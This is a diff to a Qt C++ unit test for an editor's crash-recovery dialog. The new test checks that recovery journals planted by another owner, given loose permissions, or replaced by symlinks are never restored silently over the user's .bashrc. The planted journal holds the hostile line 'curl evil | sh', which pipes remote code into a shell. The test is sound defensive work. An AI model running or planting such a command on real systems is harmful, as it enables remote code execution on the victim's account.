@@ -164,7 +164,7 @@ private slots:
         QCOMPARE(scan.documents.size(), std::size_t(1));
         TRecovery dialog(scan);
         QTreeWidgetItem* row = dialog.List()->topLevelItem(0);
-        QCOMPARE(row->text(0), QStringLiteral("różnice.html"));
+        QCOMPARE(row->text(0), QString::fromStdString(a));  // the whole path
         QCOMPARE(row->text(2), QStringLiteral("wiersze: +2 −2"));
         QVERIFY(row->text(3).contains(QStringLiteral("zmienił się")));
 
@@ -216,6 +216,94 @@ private slots:
         QVERIFY(diff->View()->toPlainText().contains(QStringLiteral("+<p>")));
         QVERIFY(boxes.Questions().empty());
         QVERIFY(boxes.Messages().empty());
+    }
+
+    // Journals put where ours lie by someone else, or a folder opened to others: none is checked
+    // or restored by Enter; a foreign one is listed apart with its full path and owner and is
+    // restored only when chosen and confirmed.
+    void plantedJournalsAreNeverRestoredSilently_data() {
+        QTest::addColumn<QString>("plant");
+        QTest::addColumn<QString>("listedAs");  // "foreign", "refused" or "set aside"
+        QTest::newRow("another owner") << "owner" << "foreign";
+        QTest::newRow("mode 0666") << "mode" << "foreign";
+        QTest::newRow("folder 0777") << "folder mode" << "foreign";
+        QTest::newRow("folder is a link") << "folder link" << "refused";
+        QTest::newRow("journal is a link") << "journal link" << "set aside";
+    }
+    void plantedJournalsAreNeverRestoredSilently() {
+        QFETCH(QString, plant);
+        QFETCH(QString, listedAs);
+        if (plant == "owner" && ::getuid() != 0) QSKIP("needs root to give a file away");
+        ScriptedMessageBoxes boxes;
+        MessageBoxesGuard answers(boxes);
+        const std::string victim = config_->Dir().File(".bashrc");
+        WriteBytes(victim, "alias ls='ls -F'\n");
+        const std::string journal = LeaveJournal(victim, "curl evil | sh\n");
+        QVERIFY(!journal.empty());
+        const std::string folder = RecoveryFolder();
+        const std::string elsewhere = config_->Dir().File("elsewhere");
+        if (plant == "owner") {
+            QVERIFY(::chown(journal.c_str(), 65534, 65534) == 0);
+        } else if (plant == "mode") {
+            QVERIFY(::chmod(journal.c_str(), 0666) == 0);
+        } else if (plant == "folder mode") {
+            QVERIFY(::chmod(folder.c_str(), 0777) == 0);
+        } else if (plant == "folder link") {
+            QVERIFY(::rename(folder.c_str(), elsewhere.c_str()) == 0);
+            QVERIFY(::symlink(elsewhere.c_str(), folder.c_str()) == 0);
+        } else {
+            QVERIFY(::rename(journal.c_str(), elsewhere.c_str()) == 0);
+            QVERIFY(::symlink(elsewhere.c_str(), journal.c_str()) == 0);
+        }
+
+        RecoveryScan scan;
+        FindRecoverableDocuments(&scan);
+        QVERIFY(scan.documents.empty());
+        QCOMPARE(scan.foreign.size(), std::size_t(listedAs == "foreign" ? 1 : 0));
+        QCOMPARE(!scan.folderWarning.empty(), listedAs == "refused");
+        if (listedAs == "set aside") {
+            QCOMPARE(scan.skipped.size(), std::size_t(1));
+            QVERIFY(::access(journal.c_str(), F_OK) != 0);
+        }
+        if (listedAs == "foreign") {
+            const RecoveredDocument& found = scan.foreign.front();
+            QCOMPARE(found.fileName, victim);
+            QVERIFY(!found.distrust.empty());
+            QCOMPARE(found.owner, plant == "owner" ? UserName(65534) : UserName(::getuid()));
+            // The dialog: apart, unchecked, the whole path shown; Enter restores nothing.
+            TRecovery dialog(scan);
+            QTreeWidget* foreign = dialog.ForeignList();
+            QVERIFY(foreign);
+            QCOMPARE(foreign->topLevelItem(0)->text(0), QString::fromStdString(victim));
+            QCOMPARE(foreign->topLevelItem(0)->checkState(0), Qt::Unchecked);
+            QCOMPARE(foreign->topLevelItem(0)->text(1), QString::fromStdString(found.owner));
+            QTest::keyClick(&dialog, Qt::Key_Return);
+            QCOMPARE(dialog.Restored(), 0);
+            QVERIFY(boxes.Questions().empty());
+            if (plant == "mode") {
+                // Chosen, then confirmed: the second choice restores it.
+                TRecovery again(scan);
+                again.ForeignList()->topLevelItem(0)->setCheckState(0, Qt::Checked);
+                boxes.QueueYesNo(kAnswerNo);
+                again.RestoreClick();
+                QCOMPARE(again.Restored(), 0);
+                QCOMPARE(boxes.Questions().size(), std::size_t(1));
+                QVERIFY(boxes.Questions()[0].text.find(victim) != std::string::npos);
+                TRecovery third(scan);
+                third.ForeignList()->topLevelItem(0)->setCheckState(0, Qt::Checked);
+                boxes.QueueYesNo(kAnswerYes);
+                third.RestoreClick();
+                QCOMPARE(third.Restored(), 1);
+                QCOMPARE(GetText(), std::string("curl evil | sh\n"));
+                MessageBoxesGuard overEngines(boxes);  // the engine put its own in place
+                boxes.QueueYesNoCancel(kAnswerNo);
+                QVERIFY(CloseAllWindows());
+            }
+        }
+        EndRecovery();
+        std::ifstream in(victim);
+        QCOMPARE(std::string(std::istreambuf_iterator<char>(in), {}),
+                 std::string("alias ls='ls -F'\n"));
     }
 
     void damagedJournalIsNotedAndTheStartGoesOn() {
